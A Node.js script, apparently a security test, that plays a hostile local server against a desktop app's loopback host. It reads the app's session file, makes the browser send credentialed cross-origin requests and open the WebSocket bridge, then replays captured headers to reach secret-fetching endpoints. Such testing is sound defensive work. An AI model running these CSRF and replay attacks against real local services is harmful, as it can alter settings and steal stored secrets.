// A server of another local account on its own loopback port, as an attacker would run it: it logs
// every request the user's browser sends it, has the browser try the desktop host from its page,
// and then tries the host itself with whatever the browser gave it. Each finding is one JSON line.
const http = require('node:http');
const fs = require('node:fs');

const [host, dataDir] = process.argv.slice(1);
const say = (o) => console.log(JSON.stringify(o));
const received = [];

try {
  fs.readFileSync(`${dataDir}/sessions.json`);
  say({ read: 'read' });
} catch (e) {
  say({ read: e.code });
}

const page = `<!doctype html><meta charset="utf-8"><title>Nachbar</title><script>
(async () => {
  const h = ${JSON.stringify(host)};
  const out = {};
  const tries = {
    withHeader: () => fetch(h + '/net/setupGet', { method: 'POST', credentials: 'include',
      headers: { 'content-type': 'application/json', 'x-tolm-session': 'x' }, body: '{}' }),
    simple: () => fetch(h + '/net/setupSet', { method: 'POST', mode: 'no-cors', credentials: 'include',
      body: JSON.stringify({ value: '{"s7User":"nachbar"}' }) }),
    preview: () => fetch(h + '/preview', { method: 'POST', credentials: 'include', body: '{}' }),
  };
  for (const [name, go] of Object.entries(tries)) {
    try { const r = await go(); out[name] = r.type === 'opaque' ? 'opaque' : r.status; }
    catch (e) { out[name] = e.name; }
  }
  // The page's own bridge socket: the host opens it for no other origin.
  out.socket = await new Promise((done) => {
    const ws = new WebSocket(h.replace(/^http/, 'ws') + '/net');
    ws.onopen = () => {
      ws.onmessage = (e) => done('answer ' + e.data);
      ws.send(JSON.stringify({ id: 1, op: 'setupGet', arg: {} }));
    };
    ws.onclose = () => done('refused');
  });
  await fetch('/report', { method: 'POST', body: JSON.stringify(out) });
})();
</script>`;

const h = (path) => new URL(path, host).href;
// What an attacker would send: every header the browser gave, without the ones that name its own site.
const dropped = (k) => ['host', 'content-length', 'origin', 'referer'].includes(k) || k.startsWith('sec-fetch-');

async function replay() {
  const headers = {};
  for (const r of received) for (const [k, v] of Object.entries(r.headers)) if (!dropped(k)) headers[k] = v;
  const out = {};
  for (const path of ['/net/setupGet', '/net/secretGet', '/net/s7', '/preview']) {
    const res = await fetch(h(path), {
      method: 'POST',
      headers: { ...headers, 'content-type': 'application/json' },
      body: '{"name":"tank.key"}',
    });
    out[path] = res.status;
  }
  return out;
}
const server = http.createServer((req, res) => {
  received.push({ method: req.method, url: req.url, headers: req.headers });
  say({ seen: { method: req.method, url: req.url, headers: req.headers } });
  if (req.method === 'POST' && req.url === '/report') {
    let body = '';
    req.on('data', (b) => {
      body += b;
    });
    req.on('end', async () => {
      res.writeHead(204).end();
      say({ report: JSON.parse(body) });
      say({ replay: await replay() });
      process.exit(0);
    });
    return;
  }
  res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(req.url === '/' ? page : '');
});
server.listen(0, '127.0.0.1', () => say({ port: server.address().port }));
setTimeout(() => process.exit(1), 60000);
